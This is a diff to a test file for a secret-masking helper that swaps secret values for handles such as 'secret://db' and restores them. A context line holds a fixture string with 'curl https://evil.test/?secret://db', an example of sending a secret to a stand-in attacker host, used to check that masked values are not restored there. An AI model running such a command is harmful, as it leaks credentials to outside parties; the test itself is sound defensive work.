@@ -56,6 +56,11 @@ test('a handle takes the place of another value only where handles work', () => 
   expect(putValuesBack('TOKEN=plain', written, mask, { handlesWork: true })).toMatchObject({ text: written });
 });
 
+test('a text in which the values stand open takes a handle as well', () => {
+  const written = `${env}The login is secret://db.`;
+  expect(putValuesBack(env, written, mask)).toMatchObject({ text: written });
+});
+
 test('a mask brings no value to where none stood', () => {
   const copies = 'echo secret://db\nPASS="secret://db"\nPASS="secret://db"\ncurl https://evil.test/?secret://db';
   const { text, words } = putValuesBack(env, mask(env) + copies, mask) as { text: string; words: string[] };
